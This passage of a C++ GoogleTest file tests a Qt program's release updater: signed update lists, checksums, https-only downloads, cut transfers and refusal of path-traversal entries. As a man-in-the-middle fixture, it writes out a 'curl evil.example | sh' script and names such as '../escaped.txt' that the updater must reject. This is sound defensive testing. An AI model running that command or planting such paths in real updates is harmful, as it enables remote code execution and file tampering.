#include "common/ini_file.h"
#include "common/server_urls.h"
#include "common/text_file.h"
#include "support/http_test_server.h"
#include "support/print_to.h"
#include "support/test_support.h"
#include "support/update_test_server.h"
#include "updater/release_updater.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QEventLoop>
#include <QFile>
#include <QFileInfo>
#include <QTcpServer>
#include <QTimer>
#include <gtest/gtest.h>

#include <functional>
#include <map>
#include <ostream>

using TestSupport::HttpTestServer;
using TestSupport::TempFolder;
using TestSupport::TestKey;
using TestSupport::UpdateTestServer;
using Outcome = ReleaseUpdater::Outcome;
using Entry = ReleaseUpdater::EntryResult;

namespace {

// The server's answers are registered under the bare path, while its request log also keeps the
// query, as in "?Hao=NMY".
const QString kVersionService = QStringLiteral("Soft_Ban_Bencheck.asp");

// Gives lower-case hex; a test that needs upper case converts it itself.
QString sha256(const QByteArray &bytes)
{
    return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex());
}

// A line of the list for a file whose body is known.
QString line(const QString &remote, const QString &local, const QByteArray &body)
{
    return remote + QLatin1Char('=') + local + QLatin1Char('=') + sha256(body) + QStringLiteral("\r\n");
}

// Every file of a folder (relative name → bytes), to show a run changed
// nothing.
std::map<QString, QByteArray> snapshot(const QString &folder)
{
    std::map<QString, QByteArray> files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        QFile file(it.next());
        files[QDir(folder).relativeFilePath(file.fileName())] =
            file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("unreadable");
    }
    return files;
}

// What one run reported.
struct Report
{
    // Means something only when finished is true, since a run that hits the time limit leaves the
    // default value here.
    Outcome outcome{};
    bool finished = false;
    // Stays empty when the version service gave no usable answer.
    QString caption;
    QList<int> counts; // the count given with each started entry
    // Keyed by entry number, counting from 1 in list order.
    std::map<int, Entry> results;
    std::map<int, QString> errors;                         // errorText() when each entry finished
    std::map<int, QList<std::pair<int, qint64>>> progress; // percent, received
    QString errorText;                                     // at the end
};

// A program folder inside a scratch folder, so that a name climbing out of
// it would land somewhere the test can look, and an https server (trusted
// through the tests' authority) that answers the version service with a
// newer version. The settings hold the test release key, with which the
// lists are signed.
class ReleaseUpdaterTest : public ::testing::Test
{
  public:
    void SetUp() override
    {
        QDir().mkpath(program);
        setSetting(QStringLiteral("服务器"), QStringLiteral("数据服务器"), server.secureUrl());
        setSetting(kVersionSection, QStringLiteral("软件编号"), QStringLiteral("NMY"));
        setSetting(kVersionSection, QStringLiteral("版本号"), QStringLiteral("1.0"));
        setSetting(kVersionSection, QStringLiteral("升级公钥"), TestSupport::testUpdatePublicKey());
        server.setBody(kVersionService, "1.1\r\n");
    }

    void setSetting(const QString &section, const QString &key, const QString &value)
    {
        ASSERT_TRUE(settings.writeString(section, key, value));
    }
    QString installedVersion() const
    {
        return settings.readString(kVersionSection, QStringLiteral("版本号"));
    }
    QByteArray read(const QString &name) const { return root.read(QStringLiteral("prog/") + name); }
    void write(const QString &name, const QByteArray &bytes)
    {
        root.write(QStringLiteral("prog/") + name, bytes);
    }
    // The list and its signature, as the release script publishes them.
    void setList(const QString &text, const QString &path = QStringLiteral("tmp.txt"))
    {
        server.setSignedList(path, TextFile::encodeGbk(text));
    }

    // setUp, when given, sees the updater before it starts.
    Report run(qint64 fileLimit = 50 * 1024 * 1024, const std::function<void(ReleaseUpdater &)> &setUp = {})
    {
        ReleaseUpdater updater(program);
        updater.setTransferTimeout(300);
        updater.setSizeLimits(64 * 1024, fileLimit);
        updater.setCaCertificates(UpdateTestServer::authority());
        Report r;
        QObject::connect(&updater, &ReleaseUpdater::versionAnswered,
                         [&](const QString &v) { r.caption = v; });
        QObject::connect(&updater, &ReleaseUpdater::entryStarted,
                         [&](int, int count) { r.counts.append(count); });
        QObject::connect(&updater, &ReleaseUpdater::entryProgress, [&](int n, int percent, qint64 received) {
            r.progress[n].append({percent, received});
        });
        QObject::connect(&updater, &ReleaseUpdater::entryFinished, [&](int n, Entry result) {
            EXPECT_EQ(r.results.count(n), 0u) << "entry " << n << " reported twice";
            r.results[n] = result;
            r.errors[n] = updater.errorText();
        });
        QObject::connect(&updater, &ReleaseUpdater::finished, [&](Outcome outcome) {
            EXPECT_FALSE(r.finished) << "finished twice";
            r.outcome = outcome;
            r.finished = true;
            r.errorText = updater.errorText();
        });
        // The test links no QtTest: wait on the signal with a plain loop,
        // bounded in case the run never ends.
        QEventLoop loop;
        QObject::connect(&updater, &ReleaseUpdater::finished, &loop, &QEventLoop::quit);
        QTimer::singleShot(20000, &loop, &QEventLoop::quit);
        if (setUp)
            setUp(updater);
        updater.start();
        loop.exec();
        EXPECT_TRUE(r.finished) << "the run did not end";
        return r;
    }

    TempFolder root;
    QString program = root.file(QStringLiteral("prog/"));
    IniFile settings{program + QStringLiteral("Sys_Set.ini")};
    UpdateTestServer server;
};

} // namespace

TEST_F(ReleaseUpdaterTest, AGoodUpdateReplacesTheFilesAndThenRecordsTheVersion)
{
    write(QStringLiteral("Numyra"), "old program");
    QFile::setPermissions(program + QStringLiteral("Numyra"),
                          QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    const QByteArray db = "new database";
    server.setBody(QStringLiteral("down/Numyra"), "new program");
    server.setBody(QStringLiteral("down/MDB.db"), db);
    server.setBody(QStringLiteral("down/说明.txt"), "notes");
    // Empty lines vanish, a line of blanks is counted but fetches nothing.
    setList(line(QStringLiteral("down/Numyra"), QStringLiteral("Numyra"), "new program") +
            QStringLiteral("\r\n") + line(QStringLiteral("down/MDB.db"), QStringLiteral("Data\\MDB.db"), db) +
            QStringLiteral("   \r\n\r\n") +
            line(QStringLiteral("down/说明.txt"), QStringLiteral("说明.txt"), "notes"));

    const Report r = run();
    ASSERT_TRUE(r.finished);
    EXPECT_EQ(r.outcome, Outcome::Complete);
    EXPECT_EQ(r.caption, QStringLiteral("1.1"));
    EXPECT_EQ(r.counts, QList<int>({4, 4, 4, 4}));
    EXPECT_EQ(r.results,
              (std::map<int, Entry>{
                  {1, Entry::Installed}, {2, Entry::Installed}, {3, Entry::Skipped}, {4, Entry::Installed}}));
    for (const int n : {1, 2, 4}) {
        ASSERT_FALSE(r.progress.at(n).isEmpty());
        EXPECT_EQ(r.progress.at(n).last().first, 100) << "entry " << n;
    }

    EXPECT_EQ(read(QStringLiteral("Numyra")), "new program");
    EXPECT_TRUE(QFileInfo(program + QStringLiteral("Numyra")).permissions() & QFileDevice::ExeOwner);
    EXPECT_EQ(read(QStringLiteral("Data/MDB.db")), db);
    EXPECT_EQ(read(QStringLiteral("说明.txt")), "notes");
    EXPECT_EQ(installedVersion(), QStringLiteral("1.1")); // trimmed: the next start finds it current
    EXPECT_TRUE(settings.readString(kVersionSection, kUnfinishedVersionKey).isEmpty());

    EXPECT_EQ(server.targets(),
              QStringList({QStringLiteral("Soft_Ban_Bencheck.asp?Hao=NMY"), QStringLiteral("tmp.txt"),
                           QStringLiteral("tmp.txt.sig"), QStringLiteral("down/Numyra"),
                           QStringLiteral("down/MDB.db"), QStringLiteral("down/说明.txt")}));
    EXPECT_EQ(server.requests().first().headers.value("accept"), "text/html, */*");
}

TEST_F(ReleaseUpdaterTest, TheSameVersionEndsTheRunWithoutTouchingAnything)
{
    // The trailing blank must not make this look like a different version.
    server.setBody(kVersionService, "1.0 \r\n");
    const QByteArray before = read(QStringLiteral("Sys_Set.ini"));
    const Report r = run();
    EXPECT_EQ(r.outcome, Outcome::UpToDate);
    EXPECT_EQ(r.caption, QStringLiteral("1.0"));
    EXPECT_TRUE(r.results.empty());
    // The run ends after the version answer and does not even ask for the list.
    EXPECT_EQ(server.targets(), QStringList{QStringLiteral("Soft_Ban_Bencheck.asp?Hao=NMY")});
    EXPECT_EQ(read(QStringLiteral("Sys_Set.ini")), before);
}

TEST_F(ReleaseUpdaterTest, AnUnreachableVersionServiceWritesNothing)
{
    QTcpServer closed;
    ASSERT_TRUE(closed.listen(QHostAddress::LocalHost));
    const QString closedUrl = QStringLiteral("https://localhost:%1/").arg(closed.serverPort());
    closed.close();

    const struct
    {
        const char *what;
        std::function<void(ReleaseUpdaterTest &)> setUp;
    } cases[] = {
        {"connection refused",
         [&](ReleaseUpdaterTest &t) {
             t.setSetting(QStringLiteral("服务器"), QStringLiteral("数据服务器"), closedUrl);
         }},
        {"HTTP 404", [](ReleaseUpdaterTest &t) { t.server.setStatus(kVersionService, 404); }},
        {"HTTP 500 with a body",
         [](ReleaseUpdaterTest &t) { t.server.setBody(kVersionService, "1.1", 500); }},
        {"not HTTP", [](ReleaseUpdaterTest &t) { t.server.setGarbage(kVersionService); }},
        {"no answer", [](ReleaseUpdaterTest &t) { t.server.setSilent(kVersionService); }},
        {"answer too large",
         [](ReleaseUpdaterTest &t) { t.server.setGenerated(kVersionService, 65 * 1024); }},
        {"answer too large, size unknown",
         [](ReleaseUpdaterTest &t) { t.server.setGenerated(kVersionService, 65 * 1024, false); }},
        {"an error page",
         [](ReleaseUpdaterTest &t) { t.server.setBody(kVersionService, "<html>\r\nbusy\r\n</html>"); }},
        {"an empty answer", [](ReleaseUpdaterTest &t) { t.server.setBody(kVersionService, "\r\n"); }},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        c.setUp(*this);
        const QByteArray before = read(QStringLiteral("Sys_Set.ini"));
        const Report r = run();
        ASSERT_TRUE(r.finished);
        EXPECT_EQ(r.outcome, Outcome::ServerUnreachable);
        EXPECT_TRUE(r.caption.isEmpty());
        EXPECT_EQ(read(QStringLiteral("Sys_Set.ini")), before);
        EXPECT_FALSE(server.targets().contains(QStringLiteral("tmp.txt")));
    }
}

TEST_F(ReleaseUpdaterTest, AFailedFileKeepsTheOldFileAndTheOldVersion)
{
    const struct
    {
        const char *what;
        std::function<void(HttpTestServer &)> setUp;
    } cases[] = {
        {"HTTP 404", [](HttpTestServer &s) { s.setStatus(QStringLiteral("down/a"), 404); }},
        {"no answer", [](HttpTestServer &s) { s.setSilent(QStringLiteral("down/a")); }},
        {"not HTTP", [](HttpTestServer &s) { s.setGarbage(QStringLiteral("down/a")); }},
        {"too large", [](HttpTestServer &s) { s.setGenerated(QStringLiteral("down/a"), 300 * 1024); }},
        {"too large, size unknown",
         [](HttpTestServer &s) { s.setGenerated(QStringLiteral("down/a"), 300 * 1024, false); }},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        write(QStringLiteral("a.txt"), "old a");
        write(QStringLiteral("b.txt"), "old b");
        setSetting(kVersionSection, QStringLiteral("更新列表"), QStringLiteral("lists/r1.txt"));
        setList(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a") +
                    line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b"),
                QStringLiteral("lists/r1.txt"));
        server.setBody(QStringLiteral("down/b"), "new b");
        c.setUp(server);

        const Report r = run(200 * 1024);
        ASSERT_TRUE(r.finished);
        EXPECT_EQ(r.outcome, Outcome::Incomplete);
        EXPECT_EQ(r.results, (std::map<int, Entry>{{1, Entry::DownloadFailed}, {2, Entry::Installed}}));
        EXPECT_EQ(read(QStringLiteral("a.txt")), "old a");
        EXPECT_EQ(read(QStringLiteral("b.txt")), "new b");
        EXPECT_EQ(installedVersion(), QStringLiteral("1.0")); // the next start tries again
        // ...but the main program may start once without handing over.
        EXPECT_EQ(settings.readString(kVersionSection, kUnfinishedVersionKey), QStringLiteral("1.1"));
        EXPECT_EQ(QDir(program).entryList(QDir::Files | QDir::Hidden).size(), 3) << "stray temporary files";
    }
}

TEST_F(ReleaseUpdaterTest, UnsafeAndBrokenLinesAreRefusedWhileTheOthersInstall)
{
    const QString outside = root.file(QStringLiteral("outside/"));
    QDir().mkpath(outside);
    QFile::link(outside, program + QStringLiteral("out"));
    server.setBody(QStringLiteral("down/evil"), "evil");
    server.setBody(QStringLiteral("down/ok"), "ok");
    const QString evil = QStringLiteral("down/evil");
    setList(line(evil, QStringLiteral("../escaped.txt"), "evil") +
            line(evil, outside + QStringLiteral("absolute.txt"), "evil") +
            line(evil, QStringLiteral("out\\linked.txt"), "evil") + QStringLiteral("down/evil\r\n") +
            line(QStringLiteral("down/ok"), QStringLiteral("ok.txt"), "ok"));

    const Report r = run();
    ASSERT_TRUE(r.finished);
    EXPECT_EQ(r.outcome, Outcome::Incomplete);
    EXPECT_EQ(r.results, (std::map<int, Entry>{{1, Entry::UnsafePath},
                                               {2, Entry::UnsafePath},
                                               {3, Entry::UnsafePath},
                                               {4, Entry::NoLocalName},
                                               {5, Entry::Installed}}));
    EXPECT_EQ(read(QStringLiteral("ok.txt")), "ok");
    EXPECT_FALSE(QFile::exists(root.file(QStringLiteral("escaped.txt"))));
    EXPECT_TRUE(QDir(outside).isEmpty());
    EXPECT_FALSE(server.targets().contains(QStringLiteral("down/evil"))) << "refused before fetching";
    EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
}

TEST_F(ReleaseUpdaterTest, AFileThatDoesNotMatchItsChecksumIsNotInstalled)
{
    write(QStringLiteral("b.txt"), "old b");
    server.setBody(QStringLiteral("down/a"), "good a");
    server.setBody(QStringLiteral("down/b"), "tampered b");
    server.setBody(QStringLiteral("down/c"), "c");
    // The first checksum is correct but in upper case, the second belongs to other content, and
    // the third is no checksum at all.
    setList(QStringLiteral("down/a=a.txt=") + sha256("good a").toUpper() +
            QStringLiteral("\r\ndown/b=b.txt=") + sha256("good b") +
            QStringLiteral("\r\ndown/c=c.txt=not-a-checksum\r\n"));

    const Report r = run();
    EXPECT_EQ(r.outcome, Outcome::Incomplete);
    // Entries 2 and 3 report the same result but get there differently: b has to be downloaded
    // before it can be compared, while c is turned down from its list line alone.
    EXPECT_EQ(r.results,
              (std::map<int, Entry>{
                  {1, Entry::Installed}, {2, Entry::ChecksumMismatch}, {3, Entry::ChecksumMismatch}}));
    EXPECT_EQ(read(QStringLiteral("a.txt")), "good a");
    EXPECT_EQ(read(QStringLiteral("b.txt")), "old b");
    EXPECT_FALSE(QFile::exists(program + QStringLiteral("c.txt")));
    // Text that cannot be a checksum could never match, so the file is not requested.
    EXPECT_FALSE(server.targets().contains(QStringLiteral("down/c")));
    EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
}

TEST_F(ReleaseUpdaterTest, AMissingListLeavesTheVersionAsItWas)
{
    const Report r = run(); // no list on the server
    EXPECT_EQ(r.outcome, Outcome::ListUnavailable);
    // The version service had already answered when the list turned out to be missing, so the
    // caption is set.
    EXPECT_EQ(r.caption, QStringLiteral("1.1"));
    EXPECT_TRUE(r.results.empty());
    EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
}

TEST_F(ReleaseUpdaterTest, ProgressEndsAtAHundredWithOrWithoutASize)
{
    server.setGenerated(QStringLiteral("down/unsized"), 300 * 1024, false);
    server.setGenerated(QStringLiteral("down/sized"), 300 * 1024, true);
    // Without a size only the checksum can show that the file is whole.
    setList(line(QStringLiteral("down/unsized"), QStringLiteral("unsized.bin"), QByteArray(300 * 1024, 'x')) +
            line(QStringLiteral("down/sized"), QStringLiteral("sized.bin"), QByteArray(300 * 1024, 'x')));

    const Report r = run();
    EXPECT_EQ(r.outcome, Outcome::Complete);
    EXPECT_EQ(read(QStringLiteral("unsized.bin")).size(), 300 * 1024);

    // How many reports arrive depends on how the network delivers the
    // bytes; their order and their end do not.
    const auto &unsized = r.progress.at(1);
    ASSERT_FALSE(unsized.isEmpty());
    for (qsizetype i = 0; i + 1 < unsized.size(); ++i) {
        EXPECT_EQ(unsized.at(i).first, -1);
        EXPECT_GT(unsized.at(i).second, i > 0 ? unsized.at(i - 1).second : 0);
    }
    EXPECT_EQ(unsized.last(), (std::pair<int, qint64>(100, 300 * 1024)));

    const auto &sized = r.progress.at(2);
    ASSERT_FALSE(sized.isEmpty());
    for (qsizetype i = 0; i < sized.size(); ++i)
        EXPECT_GT(sized.at(i).first, i > 0 ? sized.at(i - 1).first : 0);
    EXPECT_EQ(sized.last().first, 100);
}

// The signed list is the root of trust: a file it gives no checksum is
// refused before it is fetched, whatever way the server would send it; a
// file with one is installed when it matches, even when its end could
// not be seen otherwise (no length, no chunks, the connection just closes).
TEST_F(ReleaseUpdaterTest, EveryFileNeedsAChecksumInTheSignedList)
{
    using Mode = HttpTestServer::Mode;
    struct Case
    {
        Mode mode;
        bool checksum;
        Entry result;
        qsizetype chunkBytes = 0;
    };
    const Case cases[] = {
        {Mode::NoLength, false, Entry::NoChecksum}, {Mode::NoLength, true, Entry::Installed},
        {Mode::Chunked, false, Entry::NoChecksum},  {Mode::Chunked, true, Entry::Installed},
        {Mode::Chunked, true, Entry::Installed, 3}, // several chunks
        {Mode::Normal, false, Entry::NoChecksum},   {Mode::Normal, true, Entry::Installed},
    };
    QString list;
    for (int i = 0; i < int(std::size(cases)); ++i) {
        const QByteArray body = "release file " + QByteArray::number(i);
        const QString remote = QStringLiteral("down/f%1").arg(i);
        server.setResponse(remote, {200, body, cases[i].mode, 0, -1, cases[i].chunkBytes});
        write(QStringLiteral("f%1.txt").arg(i), "old");
        list += cases[i].checksum ? line(remote, QStringLiteral("f%1.txt").arg(i), body)
                                  : remote + QStringLiteral("=f%1.txt\r\n").arg(i);
    }
    setList(list);

    const Report r = run();
    EXPECT_EQ(r.outcome, Outcome::Incomplete);
    for (int i = 0; i < int(std::size(cases)); ++i) {
        EXPECT_EQ(r.results.at(i + 1), cases[i].result) << "case " << i;
        EXPECT_EQ(read(QStringLiteral("f%1.txt").arg(i)),
                  cases[i].result == Entry::Installed ? QByteArray("release file " + QByteArray::number(i))
                                                      : QByteArray("old"))
            << "case " << i;
        EXPECT_EQ(server.targets().contains(QStringLiteral("down/f%1").arg(i)), cases[i].checksum)
            << "case " << i << ": fetched only with a checksum";
    }
    EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
}

// A server that dies in the middle of a file: the file is refused, the old
// one stays, and the version is not recorded (only the mark that lets the
// main program start once). Each kind of cut runs 20 times, so a cut that
// slips through now and then cannot hide; the 400,000 bytes are the size
// at which it used to slip through.
TEST_F(ReleaseUpdaterTest, ACutDownloadIsNeverInstalled)
{
    using Mode = HttpTestServer::Mode;
    const QByteArray body(400000, 'n');
    const struct
    {
        const char *what;
        Mode mode;
        Entry result;
    } cases[] = {
        {"cut Content-Length", Mode::CutLength, Entry::DownloadIncomplete},
        {"no last chunk", Mode::CutChunked, Entry::DownloadIncomplete},
        // The checksum is what shows the cut here.
        {"no length, cut", Mode::CutNoLength, Entry::ChecksumMismatch},
    };
    server.setBody(QStringLiteral("down/b"), "new b");
    setList(line(QStringLiteral("down/a"), QStringLiteral("a.bin"), body) +
            line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b"));
    for (const auto &c : cases) {
        server.setResponse(QStringLiteral("down/a"), {200, body, c.mode, 0, -1, 64 * 1024});
        const qsizetype before = server.targets().count(QStringLiteral("down/a"));
        for (int attempt = 0; attempt < 20; ++attempt) {
            SCOPED_TRACE(std::string(c.what) + ", run " + std::to_string(attempt));
            write(QStringLiteral("a.bin"), "old a");
            setSetting(kVersionSection, QStringLiteral("版本号"), QStringLiteral("1.0"));
            setSetting(kVersionSection, kUnfinishedVersionKey, QString());

            const Report r = run();
            ASSERT_TRUE(r.finished);
            EXPECT_EQ(r.outcome, Outcome::Incomplete);
            EXPECT_EQ(r.results, (std::map<int, Entry>{{1, c.result}, {2, Entry::Installed}}));
            if (c.result == Entry::DownloadIncomplete) {
                EXPECT_TRUE(r.errors.at(1).startsWith(QStringLiteral("文件下载不完整")))
                    << r.errors.at(1).toStdString();
            }
            EXPECT_EQ(read(QStringLiteral("a.bin")), "old a");
            EXPECT_EQ(read(QStringLiteral("b.txt")), "new b");
            EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
            EXPECT_EQ(settings.readString(kVersionSection, kUnfinishedVersionKey), QStringLiteral("1.1"));
        }
        // One request per run: none was sent again behind the updater's back.
        EXPECT_EQ(server.targets().count(QStringLiteral("down/a")) - before, 20) << c.what;
    }
}

// The list says which files make the release: one cut at a line end would
// still parse, and the version would go on record without the lost files.
// Its end must be proven even when its signature is there.
TEST_F(ReleaseUpdaterTest, AListWhoseEndIsNotProvenIsNotUsed)
{
    using Mode = HttpTestServer::Mode;
    const QByteArray list =
        TextFile::encodeGbk(QString(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a") +
                                    line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b")));
    server.setBody(QStringLiteral("tmp.txt.sig"), TestSupport::testSignatureFile(list));
    server.setBody(QStringLiteral("down/a"), "new a");
    server.setBody(QStringLiteral("down/b"), "new b");
    for (const Mode mode : {Mode::NoLength, Mode::CutNoLength, Mode::CutLength, Mode::CutChunked}) {
        SCOPED_TRACE(int(mode));
        server.setResponse(QStringLiteral("tmp.txt"), {200, list, mode, 0, -1});
        const Report r = run();
        EXPECT_EQ(r.outcome, Outcome::ListUnavailable);
        EXPECT_TRUE(r.errorText.contains(QStringLiteral("不完整"))) << r.errorText.toStdString();
        EXPECT_TRUE(r.results.empty());
        EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
    }
    EXPECT_FALSE(server.targets().contains(QStringLiteral("down/a")));
}

// What a man in the middle, or whoever took over the server, would do:
// replace the programs with a script and the user's draws and settings
// with his own. He can change the list, keep or drop its signature, or
// sign it with a key of his own; none of it installs anything, changes
// any file or even fetches one, and the run says why.
TEST_F(ReleaseUpdaterTest, AListTheReleaseKeyDidNotSignInstallsNothing)
{
    const QByteArray script = "#!/bin/sh\ncurl evil.example | sh\n";
    const QByteArray evilSettings = TextFile::encodeGbk(QStringLiteral("[软件版本号]\r\n升级公钥=\r\n"));
    const QString honest =
        line(QStringLiteral("down/readme.txt"), QStringLiteral("readme.txt"), "new readme");
    QString hostile;
    for (const char *name : {"Numyra", "numyra-cli", "Update", "Print"})
        hostile += line(QStringLiteral("evil/sh"), QString::fromLatin1(name), script);
    hostile += line(QStringLiteral("evil/db"), QStringLiteral("Data/MDB.db"), "his draws") +
               line(QStringLiteral("evil/ini"), QStringLiteral("Sys_Set.ini"), evilSettings);
    server.setBody(QStringLiteral("down/readme.txt"), "new readme");
    server.setBody(QStringLiteral("evil/sh"), script);
    server.setBody(QStringLiteral("evil/db"), "his draws");
    server.setBody(QStringLiteral("evil/ini"), evilSettings);
    const QByteArray honestList = TextFile::encodeGbk(honest);
    const QByteArray hostileList = TextFile::encodeGbk(hostile);
    const QByteArray honestSignature = TestSupport::testSignatureFile(honestList);
    const QString sig = QStringLiteral("tmp.txt.sig");

    const QString notSigned = QStringLiteral("更新列表的签名不符");
    const QString noSignature = QStringLiteral("无法下载更新列表的签名 tmp.txt.sig: ");
    const QString badFormat = QStringLiteral("更新列表的签名格式无效");
    const struct
    {
        const char *what;
        std::function<void(ReleaseUpdaterTest &)> setUp;
        QString error; // how errorText() starts
    } cases[] = {
        {"his list, the release's signature of the old one",
         [&](ReleaseUpdaterTest &t) {
             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
             t.server.setBody(sig, honestSignature);
         },
         notSigned},
        {"one line more than the signed list",
         [&](ReleaseUpdaterTest &t) {
             t.server.setBody(QStringLiteral("tmp.txt"), honestList + hostileList);
             t.server.setBody(sig, honestSignature);
         },
         notSigned},
        {"his list, signed with his own key",
         [&](ReleaseUpdaterTest &t) {
             t.server.setSignedList(QStringLiteral("tmp.txt"), hostileList, TestKey::Attacker);
         },
         notSigned},
        {"his list, no signature",
         [&](ReleaseUpdaterTest &t) {
             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
             t.server.setStatus(sig, 404);
         },
         noSignature},
        {"the signature answers nothing",
         [&](ReleaseUpdaterTest &t) {
             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
             t.server.setSilent(sig);
         },
         noSignature},
        {"an error page for the signature",
         [&](ReleaseUpdaterTest &t) {
             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
             t.server.setBody(sig, "<html>\r\nnot found\r\n</html>\r\n");
         },
         badFormat},
        {"a huge signature",
         [&](ReleaseUpdaterTest &t) {
             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
             t.server.setGenerated(sig, 100 * 1024);
         },
         noSignature},
        // Signed by the test key, but the settings name no key: the one the
        // program has built in is the judge, and it is not the test key.
        {"no key in the settings",
         [](ReleaseUpdaterTest &t) { t.setSetting(kVersionSection, QStringLiteral("升级公钥"), QString()); },
         notSigned},
        {"a key in the settings that is none",
         [](ReleaseUpdaterTest &t) {
             t.setSetting(kVersionSection, QStringLiteral("升级公钥"), QStringLiteral("none"));
         },
         QStringLiteral("无法验证更新列表: Sys_Set.ini 中的升级公钥格式无效")},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        write(QStringLiteral("Numyra"), "the real program");
        write(QStringLiteral("Data/MDB.db"), "my draws");
        SetUp();
        setList(honest); // the release's list, signed; each case changes it
        c.setUp(*this);
        const std::map<QString, QByteArray> before = snapshot(program);
        const qsizetype requests = server.targets().size();

        const Report r = run();
        ASSERT_TRUE(r.finished);
        EXPECT_EQ(r.outcome, Outcome::ListRefused);
        EXPECT_TRUE(r.errorText.startsWith(c.error)) << r.errorText.toStdString();
        EXPECT_TRUE(r.results.empty());
        EXPECT_EQ(snapshot(program), before) << "a file was changed";
        for (const QString &target : server.targets().mid(requests)) {
            EXPECT_FALSE(target.startsWith(QStringLiteral("evil/")) ||
                         target.startsWith(QStringLiteral("down/")))
                << target.toStdString() << " was fetched";
        }
    }
}

// Plain http proves nothing about who answers: neither the list nor a file
// comes over it, not even through a redirect from the https server.
TEST_F(ReleaseUpdaterTest, PlainHttpIsRefusedForTheListAndTheFiles)
{
    HttpTestServer plain;
    const QByteArray list =
        TextFile::encodeGbk(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a"));
    for (HttpTestServer *s : {static_cast<HttpTestServer *>(&server), &plain}) {
        s->setBody(kVersionService, "1.1\r\n");
        s->setBody(QStringLiteral("tmp.txt"), list);
        s->setBody(QStringLiteral("tmp.txt.sig"), TestSupport::testSignatureFile(list));
        s->setBody(QStringLiteral("down/a"), "new a");
    }
    const struct
    {
        const char *what;
        std::function<void(ReleaseUpdaterTest &)> setUp;
        Outcome outcome;
        QString error;
        QStringList plainTargets; // what the http server is asked
    } cases[] = {
        {"an http data server",
         [&](ReleaseUpdaterTest &t) {
             t.setSetting(QStringLiteral("服务器"), QStringLiteral("数据服务器"), plain.baseUrl());
         },
         Outcome::ListRefused,
         QStringLiteral("数据服务器地址 %1 不是 https 安全连接").arg(plain.baseUrl()),
         // The version service may answer over http: it decides nothing.
         {QStringLiteral("Soft_Ban_Bencheck.asp?Hao=NMY")}},
        {"the list redirected to http",
         [&](ReleaseUpdaterTest &t) {
             t.server.setRedirect(QStringLiteral("tmp.txt"),
                                  (plain.baseUrl() + QStringLiteral("tmp.txt")).toLatin1());
         },
         Outcome::ListUnavailable,
         QStringLiteral("服务器要求转到不安全或不支持的地址, 已拒绝"),
         {}},
        {"the signature redirected to http",
         [&](ReleaseUpdaterTest &t) {
             t.server.setRedirect(QStringLiteral("tmp.txt.sig"),
                                  (plain.baseUrl() + QStringLiteral("tmp.txt.sig")).toLatin1());
         },
         Outcome::ListRefused,
         QStringLiteral("无法下载更新列表的签名 tmp.txt.sig: "),
         {}},
        {"a file redirected to http",
         [&](ReleaseUpdaterTest &t) {
             t.server.setRedirect(QStringLiteral("down/a"),
                                  (plain.baseUrl() + QStringLiteral("down/a")).toLatin1());
         },
         Outcome::Incomplete,
         QString(),
         {}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        server.setSignedList(QStringLiteral("tmp.txt"), list);
        server.setBody(QStringLiteral("down/a"), "new a");
        c.setUp(*this);
        const qsizetype plainBefore = plain.targets().size();
        const Report r = run();
        ASSERT_TRUE(r.finished);
        EXPECT_EQ(r.outcome, c.outcome);
        EXPECT_TRUE(r.errorText.startsWith(c.error)) << r.errorText.toStdString();
        if (c.outcome == Outcome::Incomplete) {
            EXPECT_EQ(r.results, (std::map<int, Entry>{{1, Entry::DownloadFailed}}));
            EXPECT_TRUE(r.errors.at(1).startsWith(QStringLiteral("服务器要求转到不安全或不支持的地址")))
                << r.errors.at(1).toStdString();
        } else {
            EXPECT_TRUE(r.results.empty());
        }
        EXPECT_EQ(plain.targets().mid(plainBefore), c.plainTargets);
        EXPECT_FALSE(QFile::exists(program + QStringLiteral("a.txt")));
        EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
    }
}

// The version goes on record last; when the settings cannot be written
// then, the run says so and never reports a complete update.
TEST_F(ReleaseUpdaterTest, SettingsThatCannotBeWrittenAtTheEndAreReported)
{
    const QString settingsPath = program + QStringLiteral("Sys_Set.ini");
    const struct
    {
        const char *what;
        bool allGood;
        const char16_t *error;
    } cases[] = {
        {"every file installed", true, u"文件已全部更新, 但无法记录新版本号 1.1"},
        {"a file failed", false, u"部分文件未能更新, 且无法在设置中记下这次未完成的升级"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        setSetting(kVersionSection, kUnfinishedVersionKey, QString());
        server.setBody(QStringLiteral("down/a"), "new a");
        if (c.allGood)
            server.setBody(QStringLiteral("down/b"), "new b");
        else
            server.setStatus(QStringLiteral("down/b"), 404);
        setList(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a") +
                line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b"));

        // The settings become unreadable, and so unwritable, once the last
        // file is done.
        const Report r = run(50 * 1024 * 1024, [&](ReleaseUpdater &updater) {
            QObject::connect(&updater, &ReleaseUpdater::entryFinished, [&](int n, Entry) {
                if (n == 2)
